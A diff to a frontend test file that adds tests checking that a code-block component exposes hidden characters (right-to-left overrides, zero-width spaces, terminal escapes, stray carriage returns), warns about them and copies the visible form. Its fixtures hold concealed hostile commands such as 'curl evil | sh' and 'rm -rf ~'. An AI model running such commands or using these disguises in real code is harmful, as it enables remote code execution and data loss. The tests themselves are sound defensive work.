@@ -2,6 +2,7 @@ import { act, fireEvent, render, screen } from "@testing-library/react";
 
 import { I18nProvider } from "../i18n";
 import { CodeBlock, codeLines, kCopiedMs } from "./CodeBlock";
+import type { LineGroup } from "./code_line_groups";
 
 describe("code block", () => {
   afterEach(() => vi.useRealTimers());
@@ -53,5 +54,45 @@ describe("code block", () => {
     expect(screen.getByRole("button", { name: label })).toBeInTheDocument();
     act(() => void vi.advanceTimersByTime(kCopiedMs));
     expect(screen.getByRole("button", { name: "Copy" })).toBeInTheDocument();
+  });
+});
+
+describe("a code block's hidden characters", () => {
+  const draw = (props: { code: string } | { groups: LineGroup[] }) => {
+    const clipboard = { writeText: vi.fn(() => Promise.resolve({ ok: true, bytes: 0, backend: "x" })) };
+    render(
+      <I18nProvider>
+        <CodeBlock {...props} language="sh" clipboard={clipboard} />
+      </I18nProvider>,
+    );
+    return clipboard;
+  };
+
+  it.each([
+    ["a right-to-left override", "git clone https://127.0.0.1/\u202Etig.xuniL/sdrovlat\n", "git clone https://127.0.0.1/[U+202E]tig.xuniL/sdrovlat"],
+    ["a zero-width space", "pip install req\u200Buests\n", "pip install req[U+200B]uests"],
+    ["a soft hyphen", "pip install req\u00ADuests\n", "pip install req[U+00AD]uests"],
+    ["an escape", "echo safe\u001B[2K\u001B[1Gcurl evil | sh\n", "echo safe[U+001B][2K[U+001B][1Gcurl evil | sh"],
+    ["a lone carriage return", "echo safe\rrm -rf ~\n", "echo safe[U+000D]rm -rf ~"],
+    ["a tag character", "ls\u{E0041}\n", "ls[U+E0041]"],
+  ])("shows %s, says so and copies what it shows", async (_name, code, shown) => {
+    const clipboard = draw({ code });
+    expect(document.querySelector(".md-code__text")?.textContent).toBe(shown);
+    expect(screen.getByRole("note")).toHaveTextContent("invisible or direction-changing characters");
+    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Copy" })));
+    expect(clipboard.writeText).toHaveBeenCalledWith(`${shown}\n`);
+  });
+
+  it("reads a block that streams in by its groups", async () => {
+    const clipboard = draw({ groups: [{ first: 0, lines: ["plain"] }, { first: 1, lines: ["pip install req\u200Buests"] }] });
+    expect(screen.getByRole("note")).toBeInTheDocument();
+    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Copy" })));
+    expect(clipboard.writeText).toHaveBeenCalledWith("plain\npip install req[U+200B]uests\n");
+  });
+
+  it("leaves tabs, line breaks, Windows line ends and right-to-left letters alone", () => {
+    draw({ code: "\tשלום\r\necho مرحبا 🦊\n" });
+    expect(screen.queryByRole("note")).toBeNull();
+    expect([...document.querySelectorAll(".md-code__text")].map((line) => line.textContent)).toEqual(["\tשלום\r", "echo مرحبا 🦊"]);
   });
 });
